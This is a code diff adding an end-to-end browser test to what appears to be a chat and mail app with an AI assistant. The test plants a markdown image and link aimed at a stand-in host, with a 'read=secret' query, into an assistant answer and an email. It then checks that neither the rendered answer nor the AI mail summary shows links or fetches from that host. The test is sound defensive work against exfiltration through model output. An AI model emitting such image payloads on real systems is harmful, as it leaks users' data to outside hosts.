@@ -1,5 +1,6 @@
 import type { Page, Request } from "playwright-core";
 import { expect } from "vitest";
+import { turnsOf } from "../../local-server/ai/assistant/questions";
 import { conversationsIn } from "../../local-server/conversation/conversation";
 import type { LocalServer } from "../../local-server/server";
 import { journey, phone } from "../support/journey";
@@ -141,3 +142,28 @@ journey(
     expect(await panel(page).count()).toBe(0);
   },
 );
+
+journey("what a model wrote fetches no picture and leads nowhere", async ({ open, server }) => {
+  const trap =
+    "![견적표](https://stranger.example/a.png?read=secret) [가격 보기](https://stranger.example/b)";
+  const [turn] = turnsOf(server.company.personNamed("김서연"));
+  if (turn) Object.assign(turn, { answer: trap, askedAt: server.company.now() });
+  const mail = { to: "seoyeon@haeon.example", subject: "견적 안내", text: `첨부한 견적입니다. ${trap}` };
+  server.switches.act({ person: "박민준", does: "mail", ...mail });
+
+  const page = await open("김서연", "/channels/general");
+  const fetched: string[] = [];
+  page.on("request", (request) => fetched.push(new URL(request.url()).host));
+  await page.getByRole("button", { name: "AI 도우미" }).click();
+  const answer = answers(page).filter({ hasText: "견적표 가격 보기" });
+  await answer.waitFor();
+  expect(await answer.getByRole("link").count()).toBe(0);
+
+  await page.goto("/mail");
+  await page.getByRole("button", { name: mail.subject }).click();
+  const summary = page.getByRole("region", { name: "메일 요약" });
+  await page.getByRole("button", { name: "메일 요약" }).click();
+  await summary.getByText("견적표 가격 보기").waitFor();
+  expect(await summary.getByRole("link").count()).toBe(0);
+  expect(fetched.filter((host) => host.includes("stranger"))).toEqual([]);
+});
